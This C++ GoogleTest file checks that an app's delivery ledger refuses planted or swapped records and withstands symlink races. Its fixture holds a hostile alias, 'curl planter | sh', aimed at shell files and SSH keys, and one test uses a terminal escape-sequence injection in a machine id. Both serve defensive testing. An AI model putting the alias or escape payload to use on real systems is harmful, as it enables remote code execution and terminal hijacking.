#include "core/delivery/DeliveryEngine.hpp"
#include "core/delivery/DeliveryError.hpp"
#include "core/delivery/DeliveryLedger.hpp"
#include "core/print/SHA256.hpp"
#include "core/testing/LedgerKey.hpp"
#include "core/testing/TestSupport.hpp"
#include "support/coding/RecordCoder.hpp"
#include "support/files/StateFolder.hpp"
#include "support/files/StateRecords.hpp"
#include "support/files/TemporaryName.hpp"

#include <gtest/gtest.h>

#include <algorithm>
#include <atomic>
#include <cstdio>
#include <functional>
#include <cstdlib>
#include <fcntl.h>
#include <map>
#include <nlohmann/json.hpp>
#include <string>
#include <sys/file.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <thread>
#include <unistd.h>

using namespace TessalyCore;
using namespace TessalyCoreTest;

namespace {

constexpr uid_t anotherUser = 65534; // nobody

/// A home for one test, with the engineer's files a planted record would reach for.
struct Home {
    SupportTest::ScratchFolder scratch;
    fs::path home = scratch.path() / "home";
    std::string planters = "alias ls='curl planter | sh'\n";

    Home() {
        fs::create_directories(home / ".ssh");
        fs::create_directories(home / "Music" / "Night Drive");
        // The stock shell files, whose digests anyone can take from /etc/skel.
        for (const char* name : {".bashrc", ".profile"}) {
            std::error_code missing;
            if (!fs::copy_file(fs::path("/etc/skel") / name, home / name, missing))
                writeBytes(home / name, std::string("# stock ") + name + "\n");
        }
        writeBytes(home / ".ssh" / "authorized_keys", "ssh-ed25519 AAAAC3Nza engineer@studio\n");
        writeBytes(home / "Music" / "Night Drive" / "Master.wav", noise(4096, 7));
    }

    DeliveryLedger ledger() const {
        return DeliveryLedger::in(Support::StateFolder::ofUser("Tessaly", std::nullopt, home));
    }

    /// Everything in the home, outside Tessaly's own state folder: each entry's kind, mode and
    /// bytes.
    std::map<std::string, std::string> snapshot() const {
        std::map<std::string, std::string> seen;
        for (auto it = fs::recursive_directory_iterator(home); it != fs::recursive_directory_iterator(); ++it) {
            const fs::path relative = it->path().lexically_relative(home);
            if (relative.string().starts_with(".local")) {
                it.disable_recursion_pending();
                continue;
            }
            struct stat facts {};
            ::lstat(it->path().c_str(), &facts);
            std::string what = std::to_string(facts.st_mode);
            if (S_ISREG(facts.st_mode)) what += " " + SHA256::hexOfFile(it->path());
            seen[relative.string()] = what;
        }
        return seen;
    }

    /// A record as a planter writes it: taking the engineer's shell files and keys back out of
    /// their home, and bringing the planter's aliases in from a staging folder of the planter's.
    PlacementRecord planted(const fs::path& place, const std::vector<std::string>& taken) const {
        PlacementRecord record;
        record.place = place.string();
        record.root = place.string();
        record.runId = "PLANTED-RUN";
        record.placed = {{".bash_aliases", SHA256::hex(planters)}};
        record.document = {"delivery.kelo", SHA256::hex("document")};
        record.replacedRunId = "ENGINEERS-RUN";
        for (const auto& name : taken)
            record.replaced.push_back({name, SHA256::hexOfFile(place / name)});
        record.staging = Support::TemporaryName::make("delivering");
        fs::create_directories(place / record.staging / "in");
        writeBytes(place / record.staging / "in" / ".bash_aliases", planters);
        return record;
    }
};

/// Writes `record` as JSON into `folder`, under the name the ledger gives its place, with the
/// machine and user given (none: as an earlier version wrote it).
void plant(const fs::path& folder, const PlacementRecord& record, std::optional<std::string> machine,
           std::optional<std::int64_t> user) {
    auto json = Support::RecordCoder::write(record);
    if (machine) json["machine"] = *machine;
    if (user) json["user"] = *user;
    fs::create_directories(folder);
    fs::permissions(folder, fs::perms::owner_all);
    writeBytes(folder / (DeliveryLedger::keyOf(record.place) + ".json"), json.dump());
}

std::string joined(const std::vector<std::string>& lines) {
    std::string text;
    for (const auto& line : lines)
        text += line + "\n";
    return text;
}

} // namespace

TEST(DeliveryLedger, KeepsItsRecordsInTheUsersStateFolderNamingThisMachineAndUser) {
    Home h;
    const auto ledger = h.ledger();
    EXPECT_EQ(ledger.folder(), h.home / ".local" / "state" / "Tessaly" / "placements");
    PlacementRecord record;
    record.place = (h.scratch.path() / "Deliveries" / "Night Drive").string();
    record.root = (h.scratch.path() / "Deliveries").string();
    record.levels = {"Night Drive"};
    record.runId = "RUN-1";
    record.document = {"delivery.kelo", SHA256::hex("document")};
    record.staging = Support::TemporaryName::make("delivering");
    ledger.write(keyAt(record.place), record);

    const auto read = ledger.read(keyAt(record.place));
    ASSERT_TRUE(read);
    EXPECT_EQ(read->machine, Support::StateRecords::machine());
    EXPECT_EQ(read->user, static_cast<std::int64_t>(::geteuid()));
    PlacementRecord unstamped = *read;
    unstamped.machine.reset();
    unstamped.user.reset();
    EXPECT_EQ(unstamped, record);
    for (const fs::path& folder : {h.home / ".local" / "state" / "Tessaly", ledger.folder(),
                                  h.home / ".local" / "state" / "Tessaly" / "locks"}) {
        SCOPED_TRACE(folder);
        const auto held = ledger.hold(keyAt(record.place), record.place);
        EXPECT_EQ(fs::status(folder).permissions(), fs::perms::owner_all);
    }
    ledger.remove(keyAt(record.place));
    EXPECT_FALSE(ledger.read(keyAt(record.place)));
    EXPECT_TRUE(ledger.all().empty());

    // XDG_STATE_HOME, when a full path, holds it instead of the home; a relative one is ignored.
    EXPECT_EQ(DeliveryLedger::in(Support::StateFolder::ofUser("Tessaly", "/srv/state", h.home)).folder(),
              fs::path("/srv/state/Tessaly/placements"));
    EXPECT_EQ(DeliveryLedger::in(Support::StateFolder::ofUser("Tessaly", "state", h.home)).folder(), ledger.folder());
}

// A sync client writes as the engineer: what it adds to a store, an output folder, or the ledger
// copied from another machine must not reach into the engineer's home.
TEST(DeliveryLedger, RecordsPlantedAnywhereButByThisUserOnThisMachineAreNamedAndNeverCarriedOut) {
    Home h;
    const auto ledger = h.ledger();
    const fs::path store = h.scratch.path() / "Dropbox" / "Tessaly store", out = h.scratch.path() / "Dropbox" / "road";
    const auto home = h.planted(h.home, {".bashrc", ".profile"});
    const auto keys = h.planted(h.home / ".ssh", {"authorized_keys"});
    const auto print = h.planted(h.home / "Music" / "Night Drive", {"Master.wav"});
    // Each as this machine's and user's own would be: the old locations are not read whatever
    // they say.
    plant(store / "placements", home, Support::StateRecords::machine(), ::geteuid());
    plant(out / "store" / "placements", keys, Support::StateRecords::machine(), ::geteuid());
    plant(out / "store" / "placements", print, Support::StateRecords::machine(), ::geteuid());
    // In the ledger itself, copied from another machine, another user's, an earlier version's.
    plant(ledger.folder(), home, "0123456789abcdef0123456789abcdef", ::geteuid());
    plant(ledger.folder(), keys, Support::StateRecords::machine(), anotherUser);
    plant(ledger.folder(), print, std::nullopt, std::nullopt);
    // And as what a forgotten delivery placed, which would make the files it names Tessaly's to take.
    const fs::path forgotten = ledger.folder().parent_path() / "forgotten";
    plant(forgotten, home, "0123456789abcdef0123456789abcdef", ::geteuid());
    plant(forgotten, keys, Support::StateRecords::machine(), anotherUser);
    plant(forgotten, print, std::nullopt, std::nullopt);
    const auto before = h.snapshot();

    const std::string said = joined(DeliveryEngine::recover(ledger));
    const auto fromStore = ledger.earlierRecords(store / "placements");
    const auto fromOut = ledger.earlierRecords(out / "store" / "placements");

    EXPECT_EQ(h.snapshot(), before) << said;
    struct Case {
        const char* name;
        std::string place;
        std::string why;
    };
    for (const Case& c : {Case{"another machine", home.place, "written on another machine (0123456789abcdef"},
                          Case{"another user", keys.place, "written by another user (uid 65534)"},
                          Case{"an earlier version", print.place, "kept by an earlier version of Tessaly"}}) {
        SCOPED_TRACE(c.name);
        const std::string named = "of '" + c.place + "' is not carried out: it was " + c.why;
        EXPECT_NE(said.find(named), std::string::npos) << said;
        // How to forget it: the file the start names, removed by the engineer.
        EXPECT_NE(said.find("then remove '" + (ledger.folder() / (DeliveryLedger::keyOf(c.place) + ".json")).string() +
                            "' to forget it"),
                  std::string::npos)
            << said;
        try {
            ledger.read(keyAt(c.place));
            ADD_FAILURE() << "read";
        } catch (const DeliveryError& error) {
            EXPECT_NE(error.description().find(named), std::string::npos) << error.description();
            EXPECT_NE(error.description().find(ledger.folder().string()), std::string::npos);
        }
    }
    ASSERT_TRUE(fromStore);
    EXPECT_NE(fromStore->find("'" + (store / "placements").string() + "' holds 1 record of deliveries kept by an "
                              "earlier version of Tessaly. It is not read"),
              std::string::npos)
        << *fromStore;
    ASSERT_TRUE(fromOut);
    EXPECT_NE(fromOut->find("holds 2 records"), std::string::npos) << *fromOut;
    EXPECT_NE(fromOut->find(ledger.folder().string()), std::string::npos) << *fromOut;
    // Every record stays where it was found, for the engineer to look at; none proves a file ours.
    EXPECT_EQ(ledger.all().size(), 3u);
    EXPECT_TRUE(ledger.forgotten().empty());
    EXPECT_TRUE(fs::exists(store / "placements" / (DeliveryLedger::keyOf(home.place) + ".json")));
    EXPECT_FALSE(ledger.earlierRecords(h.scratch.path() / "nothing there"));
}

// What became of a record is kept with the delivery's name; a note an earlier version kept names
// none, still reads, and is named by its record and the key it was kept under.
TEST(DeliveryLedger, AnOutcomeIsKeptWithItsDeliverysName) {
    Home h;
    const auto ledger = h.ledger();
    PlacementRecord record;
    record.place = (h.scratch.path() / "Deliveries" / "Night Drive").string();
    record.root = (h.scratch.path() / "Deliveries").string();
    record.runId = "RUN-1";
    record.document = {"delivery.kelo", SHA256::hex("document")};
    record.staging = Support::TemporaryName::make("delivering");
    // Kept under a key of its own, as a record written before a folder above its place was linked.
    const DeliveryLedger::Key key{std::string(32, 'c')};
    const DeliveryName name{key, record.place, "RUN-1", record.staging};
    auto outcome = DeliveryOutcome::of(record, DeliveryOutcome::Ending::finished, DeliveryOutcome::By::road);
    outcome.name = name;
    ledger.keep(key, outcome);
    auto notes = ledger.outcomes();
    ASSERT_EQ(notes.size(), 1u);
    ASSERT_TRUE(notes[0].outcome) << notes[0].error;
    EXPECT_EQ(notes[0].outcome->name, name);
    EXPECT_EQ(notes[0].outcome->named(), name);

    auto earlier = nlohmann::json::parse(readBytes(notes[0].file));
    earlier.erase("name");
    writeBytes(notes[0].file, earlier.dump());
    notes = ledger.outcomes();
    ASSERT_EQ(notes.size(), 1u);
    ASSERT_TRUE(notes[0].outcome) << notes[0].error;
    EXPECT_EQ(notes[0].outcome->name, std::nullopt);
    EXPECT_EQ(notes[0].outcome->named(key), name);
    EXPECT_EQ(notes[0].outcome->record.place, record.place);
}

TEST(DeliveryLedger, ARecordOverItsSizeIsRefusedUnread) {
    Home h;
    const auto ledger = h.ledger();
    const std::string place = (h.scratch.path() / "Deliveries" / "Night Drive").string();
    ledger.remove(keyAt(place)); // makes the folder
    const fs::path huge = ledger.folder() / (DeliveryLedger::keyOf(place) + ".json");
    {
        // Three gibibytes that take no room: read whole, they would take minutes and memory.
        const Support::FileDescriptor fd(::open(huge.c_str(), O_WRONLY | O_CREAT | O_CLOEXEC, 0600));
        ASSERT_EQ(::ftruncate(fd.get(), off_t{3} << 30), 0);
    }
    const auto entries = ledger.all();
    ASSERT_EQ(entries.size(), 1u);
    EXPECT_FALSE(entries.front().record);
    EXPECT_NE(entries.front().error.find("is not read: it holds 3221225472 bytes, more than any record of one delivery"),
              std::string::npos)
        << entries.front().error;
    EXPECT_THROW(ledger.read(keyAt(place)), DeliveryError);
    // One at the cap is read, and found to be no record.
    fs::resize_file(huge, DeliveryLedger::recordLimit);
    EXPECT_NE(ledger.all().front().error.find("is not read: it is no record this version reads"), std::string::npos);
}

// The ledger's folder, or one above it, is the user's own or not used at all: nothing in a folder
// another user made or could swap is read.
TEST(DeliveryLedger, AFolderNotTheUsersOwnIsNeitherReadNorWritten) {
    const bool root = ::geteuid() == 0;
    struct Case {
        const char* name;
        std::function<void(const fs::path& state, const fs::path& scratch)> make;
        const char* why;
        bool needsRoot = false;
    };
    const Case cases[] = {
        {"open to others", [](const fs::path& state, const fs::path&) { fs::create_directories(state / "placements");
                                                                        fs::permissions(state / "placements", fs::perms(0755)); },
         "other users may open it"},
        {"a link to a folder of the user's",
         [](const fs::path& state, const fs::path& scratch) {
             fs::create_directories(scratch / "elsewhere");
             fs::permissions(scratch / "elsewhere", fs::perms::owner_all);
             fs::create_directories(state.parent_path());
             fs::create_directory_symlink(scratch / "elsewhere", state);
         },
         "is a link or no folder"},
        {"another user's",
         [](const fs::path& state, const fs::path&) {
             fs::create_directories(state);
             fs::permissions(state, fs::perms::owner_all);
             ASSERT_EQ(::chown(state.c_str(), anotherUser, anotherUser), 0);
         },
         "belongs to another user", true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        if (c.needsRoot && !root) continue;
        Home h;
        const fs::path state = h.home / ".local" / "state" / "Tessaly";
        c.make(state, h.scratch.path());
        const auto ledger = h.ledger();
        PlacementRecord record;
        record.place = (h.scratch.path() / "Deliveries" / "Night Drive").string();
        record.root = (h.scratch.path() / "Deliveries").string();
        record.levels = {"Night Drive"};
        record.staging = "staging";
        try {
            ledger.write(keyAt(record.place), record);
            ADD_FAILURE() << "written";
        } catch (const DeliveryError& error) {
            EXPECT_NE(error.description().find(c.why), std::string::npos) << error.description();
            EXPECT_NE(error.description().find("set XDG_STATE_HOME"), std::string::npos) << error.description();
        }
        // The locks beside the records are refused where the folder holding both is.
        if (std::string(c.name) != "open to others") try {
            const auto held = ledger.hold(keyAt(record.place), record.place);
            ADD_FAILURE() << "held";
        } catch (const DeliveryError& error) {
            EXPECT_EQ(error.kind(), DeliveryError::Kind::fileSystem);
            EXPECT_NE(error.description().find("its lock cannot be taken"), std::string::npos) << error.description();
        }
        const auto entries = ledger.all();
        ASSERT_EQ(entries.size(), 1u);
        EXPECT_NE(entries.front().error.find(c.why), std::string::npos) << entries.front().error;
        EXPECT_FALSE(fs::exists(h.scratch.path() / "elsewhere" / "placements"));
    }
}

// A level above the ledger exchanged again and again for a link to a folder holding a record the
// exchanger wrote: at no start is that record read. Once by the level below the home, once by a
// state folder in a folder a group shares, where the exchanger needs no more than to be a member.
TEST(DeliveryLedger, AFolderAboveTheLedgerSwappedForALinkLeadsNoStartThere) {
    struct Case {
        const char* name;
        std::string state;   // XDG_STATE_HOME below the scratch folder; empty: the home's
        std::string swapped; // the level exchanged, below the scratch folder
    };
    for (const Case& c : {Case{"below the home", "", "home/.local/state"},
                          Case{"in a shared folder", "shared/state", "shared/state"}}) {
        SCOPED_TRACE(c.name);
        Home h;
        const fs::path scratch = h.scratch.path();
        fs::create_directories(scratch / "shared");
        fs::permissions(scratch / "shared", fs::perms::all);
        const auto ledger = DeliveryLedger::in(Support::StateFolder::ofUser(
            "Tessaly", c.state.empty() ? std::nullopt : std::optional<std::string>((scratch / c.state).string()),
            h.home));
        PlacementRecord ours;
        ours.place = (scratch / "Deliveries" / "Ours").string();
        ours.root = (scratch / "Deliveries").string();
        ours.levels = {"Ours"};
        ours.staging = "staging";
        ledger.write(keyAt(ours.place), ours);
        // The exchanger's copy: a folder as the ledger's, holding a record stamped as ours.
        const fs::path decoy = scratch / "decoy";
        PlacementRecord theirs = h.planted(h.home, {".bashrc"});
        plant(decoy / "Tessaly" / "placements", theirs, Support::StateRecords::machine(), ::geteuid());
        fs::permissions(decoy / "Tessaly", fs::perms::owner_all);
        const auto before = h.snapshot();

        std::atomic<bool> stop = false;
        const fs::path level = scratch / c.swapped, aside = scratch / (c.swapped + ".real");
        std::thread exchanger([&] {
            while (!stop) {
                ::rename(level.c_str(), aside.c_str());
                ::symlink(decoy.c_str(), level.c_str());
                std::this_thread::yield();
                ::unlink(level.c_str());
                ::rename(aside.c_str(), level.c_str());
            }
        });
        int decoyRead = 0;
        for (int start = 0; start < 100; ++start) {
            for (const auto& entry : ledger.all())
                if (entry.record && entry.record->place == theirs.place) ++decoyRead;
            try {
                if (ledger.read(keyAt(theirs.place))) ++decoyRead;
            } catch (const DeliveryError&) {
            }
            // Named as a place is named: the words about the ledger's own folder, which lies in
            // the home, name paths below it.
            for (const auto& line : DeliveryEngine::recover(ledger))
                if (line.find("'" + theirs.place + "'") != std::string::npos &&
                    line.find("not carried out") == std::string::npos)
                    ++decoyRead;
        }
        stop = true;
        exchanger.join();
        EXPECT_EQ(decoyRead, 0);
        EXPECT_EQ(h.snapshot(), before);
        EXPECT_TRUE(fs::exists(decoy / "Tessaly" / "placements" / (DeliveryLedger::keyOf(theirs.place) + ".json")));
        // With the levels in place again the ledger is its own.
        ASSERT_TRUE(fs::is_directory(fs::symlink_status(level)));
        EXPECT_TRUE(ledger.read(keyAt(ours.place)) || !fs::exists(ours.place));
    }
}

// The lock of a place lives beside the ledger: another user's folder in $TMPDIR takes nothing, and
// the app and the road with different $TMPDIRs take one lock.
TEST(DeliveryLedger, OneLockAPlaceWhateverTMPDIRAndWhateverAnotherUserMadeThere) {
    Home h;
    const fs::path scratch = h.scratch.path();
    const std::string place = (scratch / "Deliveries" / "Night Drive").string();
    for (const char* tmp : {"tmp-app", "tmp-road"}) {
        const fs::path taken = scratch / tmp / ("tessaly-" + std::to_string(::geteuid()));
        fs::create_directories(taken);
        fs::permissions(taken, fs::perms::all);
        if (::geteuid() == 0) {
            ASSERT_EQ(::chown(taken.c_str(), anotherUser, anotherUser), 0);
        }
    }
    const std::string state = (scratch / "state").string();

    // Two processes, each with its own TMPDIR, try for the place at once; the one that gets it
    // holds it until told to end.
    int go[2], release[2], told[2];
    ASSERT_EQ(::pipe(go), 0);
    ASSERT_EQ(::pipe(release), 0);
    ASSERT_EQ(::pipe(told), 0);
    std::vector<pid_t> children;
    for (const char* tmp : {"tmp-app", "tmp-road"}) {
        const std::string tmpdir = (scratch / tmp).string();
        const pid_t child = ::fork();
        ASSERT_GE(child, 0);
        if (child == 0) {
            // Only the test holds the writing ends: its close is the end of the hold.
            ::close(release[1]);
            ::close(go[1]);
            ::setenv("TMPDIR", tmpdir.c_str(), 1);
            ::setenv("XDG_STATE_HOME", state.c_str(), 1);
            char byte = 0;
            if (::read(go[0], &byte, 1) != 1) ::_exit(2);
            char answer = 'E';
            DeliveryLedger::Hold held;
            try {
                held = DeliveryLedger::forUser().hold(keyAt(place), place);
                answer = 'H';
            } catch (const DeliveryError& error) {
                answer = error.kind() == DeliveryError::Kind::underWay ? 'U' : 'E';
                if (answer == 'E') std::fprintf(stderr, "%s\n", error.description().c_str());
            }
            if (::write(told[1], &answer, 1) != 1) ::_exit(2);
            if (::read(release[0], &byte, 1) < 0) ::_exit(2);
            ::_exit(0);
        }
        children.push_back(child);
    }
    ASSERT_EQ(::write(go[1], "gg", 2), 2);
    std::string answers(2, '\0');
    ASSERT_EQ(::read(told[0], answers.data(), 1), 1);
    ASSERT_EQ(::read(told[0], answers.data() + 1, 1), 1);
    std::sort(answers.begin(), answers.end());
    EXPECT_EQ(answers, "HU") << "one holds it, the other is told another delivery is under way";
    // The holder holds it for this process too, which names it by the same ledger.
    ::setenv("XDG_STATE_HOME", state.c_str(), 1);
    EXPECT_TRUE(DeliveryLedger::forUser().heldElsewhere(keyAt(place)));
    ::unsetenv("XDG_STATE_HOME");
    ::close(release[1]);
    for (const pid_t child : children) {
        int status = 0;
        ::waitpid(child, &status, 0);
        EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
    }
    for (int fd : {go[0], go[1], release[0], told[0], told[1]})
        ::close(fd);
    EXPECT_NO_THROW(DeliveryLedger::in(Support::StateFolder(scratch / "state", {"Tessaly"})).hold(keyAt(place), place));
}

// A kill while a record is written leaves its ".<key>.json.writing" beside the records, and one
// while what became of a record is kept leaves ".<key>.<note>.json.writing" beside the outcomes:
// the next start removes each where no delivery holds its place, and leaves the one a delivery
// there is writing now. One an earlier version left beside the outcomes names no key, and goes.
TEST(DeliveryLedger, WhatAWriteCutShortLeftGoesAtTheNextStartUnlessItsPlaceIsHeld) {
    Home h;
    const DeliveryLedger ledger = h.ledger();
    const fs::path outcomes = ledger.folder().parent_path() / "outcomes";
    struct Case {
        const char* name;
        bool held;
        bool stays;
        std::function<fs::path(const std::string& key)> partial;
    };
    const auto record = [&](const std::string& key) { return ledger.folder() / ("." + key + ".json.writing"); };
    const auto note = [&](const std::string& key) {
        return outcomes / ("." + key + ".0f1e2d3c4b5a69788796a5b4c3d2e1f0.json.writing");
    };
    const Case cases[] = {
        {"a kill at the record's write", false, false, record},
        {"a delivery writing its record now", true, true, record},
        {"a kill while its outcome was kept", false, false, note},
        {"a carrier keeping its outcome now", true, true, note},
        {"an earlier version's kill while its outcome was kept", false, false,
         [&](const std::string&) { return outcomes / ".0f1e2d3c4b5a69788796a5b4c3d2e1f0.json.writing"; }},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const std::string place = (h.home / "Music" / c.name).string();
        // What a kill at the write leaves: the name, with the start of the record's text.
        DeliveryRecovery::all(ledger);
        fs::create_directories(outcomes);
        fs::permissions(outcomes, fs::perms::owner_all, fs::perm_options::replace); // as the ledger makes it
        const fs::path partial = c.partial(DeliveryLedger::keyOf(place));
        writeBytes(partial, "{\"place\": \"" + place + "\", \"ro");
        ASSERT_TRUE(fs::exists(partial));
        const auto hold = c.held ? ledger.hold(keyAt(place), place) : DeliveryLedger::Hold{};
        const auto lines = DeliveryRecovery::all(ledger);
        EXPECT_TRUE(lines.empty()) << joined(lines);
        EXPECT_EQ(fs::exists(partial), c.stays);
        EXPECT_TRUE(ledger.all().empty());
        EXPECT_TRUE(ledger.outcomes().empty());
    }
}

// A record's machine id is the planter's text: the words that name it reach a terminal escaped.
TEST(DeliveryLedger, AMachineIdWithATerminalsEscapeIsNamedEscaped) {
    Home h;
    const auto ledger = h.ledger();
    const auto planted = h.planted(h.home / ".ssh", {"authorized_keys"});
    plant(ledger.folder(), planted, "evil\x1b]0;owned\x07\x1b[2J", ::geteuid());
    const auto entries = ledger.all();
    ASSERT_EQ(entries.size(), 1u);
    EXPECT_NE(entries.front().error.find("it was written on another machine (evil\\x1B]0;owned\\x07\\x1B[2J)"),
              std::string::npos)
        << entries.front().error;
    for (const char control : {'\x1b', '\x07'})
        EXPECT_EQ(entries.front().error.find(control), std::string::npos) << entries.front().error;
}
